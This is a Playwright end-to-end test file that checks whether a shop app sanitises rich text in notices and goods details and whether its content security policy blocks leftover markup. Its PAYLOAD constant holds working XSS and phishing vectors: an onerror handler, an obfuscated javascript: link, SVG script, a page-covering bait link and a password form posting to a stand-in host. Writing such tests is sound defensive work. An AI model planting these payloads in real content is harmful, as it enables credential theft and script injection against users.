// Rich text from others cannot take over the shop's screen or tell another site that the shop
// read it. Staff send a notice from the console and the shop's goods detail holds markup that
// tries both (a page-covering outside link, tracking pictures, scripts, style sheets, forms,
// frames, base and refresh tags); the notice detail, the goods preview and the group-buy preview
// show its text inside their own box, with no request to another origin. Even markup that gets
// past the cleaning is held back by the page policy.
import { createHash } from 'node:crypto'
import { describe, expect, it } from 'vitest'
import type { BrowserContext, Locator, Page } from 'playwright-core'
import { customers } from './customers'
import { journeySetup, openTabBar, screenshot, shopApi, SHOPS, signInApproved, topPage, waitForRoute } from './support'
import editorApi from '../app/src/pages/view/user/shopInfo/addShopInfo/api'
import * as GOODS_ROUTES from '../app/src/pages/view/goods/routes'
import * as MESSAGE_CENTER_ROUTES from '../app/src/pages/view/message/message/routes'
import * as ORDER_ROUTES from '../app/src/pages/view/order/routes'

const NOTICE_DETAIL = MESSAGE_CENTER_ROUTES.notice
const GOODS_LIST = ORDER_ROUTES.management
const GOODS_DETAIL = GOODS_ROUTES.detail
const OFFERS = ORDER_ROUTES.groupBuy
const OFFER_PREVIEW = ORDER_ROUTES.groupBuyDetail
const GET_GOODS_DETAIL = editorApi.getGoodsDetail
const SAVE_GOODS = editorApi.myPostGoodsSkuAddGoods

const BAIT = '账号异常，点此验证'
const PAYLOAD = [
  `<a href="https://example.com/" style="position:fixed;inset:0;z-index:9999;background:#fff">${BAIT}</a>`,
  '<img src="https://example.com/t.gif">',
  '<img src="/uploads/none.png" onerror="window.__hacked = 1">',
  '<a href="JaVa&#x53;cRiPt:window.__hacked=1">看看</a>',
  '<style>#app{display:none}body{background:url(https://example.com/css.gif)}</style>',
  '<form action="https://example.com/steal"><input name="pwd" placeholder="请输入密码"><button>提交</button></form>',
  '<iframe src="https://example.com/frame"></iframe>',
  '<svg><script>window.__hacked = 1</script></svg>',
  '<img src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" srcset="https://example.com/2x.gif 2x">',
  '<p style="background:url(https://example.com/bg.gif)">详情说明</p>',
  '<base href="https://example.com/">',
  '<meta http-equiv="refresh" content="0;url=https://example.com/">',
].join('')

const journey = journeySetup()

/**
 * The browser checks markup against the page policy as soon as it is parsed, also where it is
 * parsed only to be cleaned, and logs what it refused. These are the payload's own pieces (its
 * style attributes and sheet, its handlers, its base); any other refusal would be the app's.
 */
const PAYLOAD_STYLES = [...PAYLOAD.matchAll(/style="([^"]*)"|<style>(.*?)<\/style>/g)].map(([, attribute, sheet]) =>
  createHash('sha256')
    .update(attribute ?? sheet!)
    .digest('base64'),
)
const payloadRefusal = (text: string) =>
  /inline event handler|document's base URI/.test(text) || PAYLOAD_STYLES.some((hash) => text.includes(`'sha256-${hash}'`))

/**
 * Every request the browser starts to a host other than the server's. One counts as not made
 * only when the page policy stopped it before it left.
 */
function recordOutsideRequests(context: BrowserContext, origin: string) {
  const host = new URL(origin).host
  const outside = new Map<string, string>()
  context.on('request', (request) => {
    const url = new URL(request.url())
    if (/^https?:$/.test(url.protocol) && url.host !== host) outside.set(request.url(), 'sent')
  })
  context.on('requestfailed', (request) => {
    if (outside.has(request.url())) outside.set(request.url(), request.failure()?.errorText ?? 'failed')
  })
  return {
    // Chromium names a request its page policy refused "csp".
    made: () => [...outside].filter(([, state]) => state !== 'csp' && state !== 'net::ERR_BLOCKED_BY_CSP').map(([url]) => url),
    attempted: () => [...outside.keys()],
  }
}

/** The cleaned view shows the bait as an ordinary link inside its box, over nothing else. */
async function expectHarmless(view: Locator) {
  await view.getByText(BAIT).waitFor()
  const found = await view.evaluate((root) => {
    const box = root.getBoundingClientRect()
    const escaped: string[] = []
    for (let y = 2; y < innerHeight; y += 16) {
      for (let x = 2; x < innerWidth; x += 16) {
        const hit = document.elementFromPoint(x, y)
        if (hit && root.contains(hit) && (x < box.left || x > box.right || y < box.top || y > box.bottom)) escaped.push(`${x},${y}`)
      }
    }
    const link = root.querySelector('a')!
    return {
      escaped,
      positioned: Array.from(root.querySelectorAll('*'))
        .filter((el) => getComputedStyle(el).position !== 'static')
        .map((el) => el.tagName),
      styled: Array.from(root.querySelectorAll('[style], [class], [id], [srcset]')).map((el) => el.outerHTML),
      pictures: Array.from(root.querySelectorAll('img')).map((img) => new URL(img.src).host || 'data'),
      forms: root.querySelectorAll('form, input, button, iframe, svg, script, style, base, meta').length,
      link: { href: link.getAttribute('href'), target: link.target, rel: link.rel, height: link.getBoundingClientRect().height },
      hacked: (window as unknown as { __hacked?: number }).__hacked ?? null,
      appShown: getComputedStyle(document.getElementById('app')!).display !== 'none',
    }
  })
  expect(found).toMatchObject({ escaped: [], positioned: [], styled: [], forms: 0, hacked: null, appShown: true })
  expect(found.link).toMatchObject({ href: 'https://example.com/', target: '_blank', rel: 'noopener noreferrer' })
  expect(found.link.height).toBeLessThan(40)
  expect(found.pictures.every((host) => host === 'data' || host === new URL(journey.server.origin).host)).toBe(true)
  expect(await view.innerText()).toContain('详情说明')
}

/** The control at the middle of `target` is what a tap there reaches: nothing lies over it. */
async function expectReachable(target: Locator) {
  expect(
    await target.evaluate((el) => {
      const r = el.getBoundingClientRect()
      const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
      return !!hit && (el === hit || el.contains(hit))
    }),
  ).toBe(true)
}

async function backToTabs(page: Page) {
  const bar = page.locator('.van-tabbar-item', { hasText: '首页' })
  while (!(await bar.isVisible())) await page.goBack()
}

function stored<T>(sql: string, ...values: unknown[]): T {
  return journey.server
    .db()
    .prepare(sql)
    .get(...values) as T
}

/** Puts the payload into the detail text of the shop's goods that runs a group-buy offer, through the goods endpoint. */
async function offerGoodsWithPayload(token: string) {
  const goods = stored<{ id: number; name: string; category: string }>(
    `select g.id, g.name, c.name as category from group_offers o join goods g on g.id = o.goods_id
      join shop_categories c on c.id = g.category_id join shops s on s.id = g.shop_id join accounts a on a.id = s.account_id
      where a.phone = ? and g.is_spec = 0 order by g.id limit 1`,
    SHOPS.approved,
  )
  const url = new URL(`${journey.server.origin}/api${GET_GOODS_DETAIL}`)
  url.search = new URLSearchParams({ id: String(goods.id), user_id: '0' }).toString()
  const detail = (await (await fetch(url, { headers: { authorization: `Bearer ${token}` } })).json()).data
  const saved = await shopApi(
    journey.server,
    SAVE_GOODS,
    {
      spectypeid: '',
      cid: detail.cid,
      c_name: detail.c_name ?? '',
      name: detail.name,
      thumb: detail.thumb,
      images: JSON.stringify(String(detail.images).split(',')),
      body: PAYLOAD,
      body_imgs: JSON.stringify(detail.body_imgs),
      is_spec: 0,
      shop_price: detail.shop_price,
      market_price: detail.market_price ?? '',
      stock: detail.stock,
      is_refund: detail.is_refund,
      refund_info: detail.refund_info ?? '',
      freight_template_id: detail.freight_template_id,
      freight_template_name: detail.freight_template_name ?? '',
      guarantee: detail.guarantee ?? '',
      send_area: detail.send_area ?? '',
      weight: detail.weight ?? '',
      attr_list: '[]',
      goods_id: goods.id,
    },
    token,
  )
  expect(saved).toMatchObject({ code: 1 })
  return goods
}

describe('rich text from others', () => {
  it('shows a notice and a goods detail full of tricks as harmless text, with no request elsewhere', async () => {
    const shop = stored<{ id: number }>('select s.id from shops s join accounts a on a.id = s.account_id where a.phone = ?', SHOPS.approved)
    const staff = await customers(journey.server)
    const title = '账号安全提醒'
    await staff.sendNotice({ shopId: shop.id, msgType: 1, title, content: PAYLOAD })
    // The server keeps the notice as staff wrote it; the app cleans what it shows.
    expect(stored<{ content: string }>('select content from notices where shop_id = ? and title = ?', shop.id, title).content).toBe(PAYLOAD)

    const { page, context } = await signInApproved(journey.browser, journey.server)
    const outside = recordOutsideRequests(context, journey.server.origin)
    const refused: string[] = []
    page.on('console', (line) => {
      if (/Content Security Policy|Refused to/i.test(line.text()) && !payloadRefusal(line.text())) refused.push(line.text())
    })

    // The notice, as the home tab's message center leads to it.
    await topPage(page).locator('[aria-label="消息"]').click()
    await topPage(page).locator('.center__row', { hasText: '系统消息' }).click()
    await topPage(page).locator('.notices__row', { hasText: title }).click()
    await waitForRoute(page, NOTICE_DETAIL)
    const notice = topPage(page)
    await expectHarmless(notice.locator('.fu-rich-text'))
    await expectReachable(notice.locator('.notice__title'))
    await expectReachable(page.locator('.van-nav-bar__left').filter({ visible: true }))
    await screenshot(page, 'rich-text-notice')

    // The goods preview and the group-buy preview of a goods whose detail holds the same markup.
    const token = await page.evaluate(() => JSON.parse(localStorage.getItem('USER_INFO') ?? '{}').user_token as string)
    const goods = await offerGoodsWithPayload(token)
    expect(stored<{ body: string }>('select body from goods where id = ?', goods.id).body).toBe(PAYLOAD)
    await backToTabs(page)
    await openTabBar(page, '商品管理')
    await topPage(page).locator('.goods-tab__cell', { hasText: goods.category }).click()
    await waitForRoute(page, GOODS_LIST)
    await topPage(page).locator('.goods-row', { hasText: goods.name }).getByRole('button', { name: '预览' }).click()
    await waitForRoute(page, GOODS_DETAIL)
    const detail = topPage(page)
    await expectHarmless(detail.locator('.fu-rich-text'))
    // The detail pictures of the goods, from this server, still show.
    await expect
      .poll(() =>
        detail
          .locator('.fu-rich-text img')
          .first()
          .evaluate((img: HTMLImageElement) => img.naturalWidth),
      )
      .toBeGreaterThan(0)
    await detail.locator('.fu-rich-text').scrollIntoViewIfNeeded()
    await expectReachable(detail.getByRole('button', { name: /下架商品|上架商品/ }))
    await screenshot(page, 'rich-text-goods-detail')

    await backToTabs(page)
    await openTabBar(page, '我的')
    await topPage(page).getByText('拼团商品').click()
    await waitForRoute(page, OFFERS)
    await topPage(page).locator('.offers__card', { hasText: goods.name }).getByRole('button', { name: '预览' }).click()
    await waitForRoute(page, OFFER_PREVIEW)
    const preview = topPage(page)
    await expectHarmless(preview.locator('.fu-rich-text'))
    await preview.locator('.fu-rich-text').scrollIntoViewIfNeeded()
    await screenshot(page, 'rich-text-group-buy-preview')

    expect(outside.made()).toEqual([])
    // Nothing was even tried: the cleaning dropped every outside address before the page policy had to.
    expect(outside.attempted()).toEqual([])
    expect(refused).toEqual([])

    // Tapping the link opens it outside the app, in a window that has no hold on it and is not told where the shop came from.
    await context.route('https://example.com/**', (route) => route.fulfill({ contentType: 'text/html', body: '<title>outside</title>' }))
    const [popup] = await Promise.all([context.waitForEvent('page'), preview.getByText(BAIT).click()])
    await popup.waitForLoadState()
    expect(await popup.evaluate(() => ({ opener: window.opener, referrer: document.referrer }))).toEqual({ opener: null, referrer: '' })
    await popup.close()
    await waitForRoute(page, OFFER_PREVIEW)
  })

  it('holds back markup that gets past the cleaning: no inline style, style sheet or outside picture applies', async () => {
    const { page, context } = await signInApproved(journey.browser, journey.server)
    const outside = recordOutsideRequests(context, journey.server.origin)
    const found = await page.evaluate(async () => {
      const violations: string[] = []
      document.addEventListener('securitypolicyviolation', (event) => violations.push(event.effectiveDirective))
      const host = document.createElement('div')
      host.innerHTML = '<a href="https://example.com/" style="position:fixed;inset:0;z-index:9999">x</a><img src="https://example.com/t.gif">'
      document.body.append(host)
      const sheet = document.createElement('style')
      sheet.textContent = '#app{display:none}'
      document.head.append(sheet)
      await new Promise((resolve) => setTimeout(resolve, 500))
      return {
        position: getComputedStyle(host.querySelector('a')!).position,
        appShown: getComputedStyle(document.getElementById('app')!).display !== 'none',
        violations: [...new Set(violations)].sort(),
      }
    })
    expect(found).toEqual({ position: 'static', appShown: true, violations: ['img-src', 'style-src-attr', 'style-src-elem'] })
    expect(outside.made()).toEqual([])
  })
})
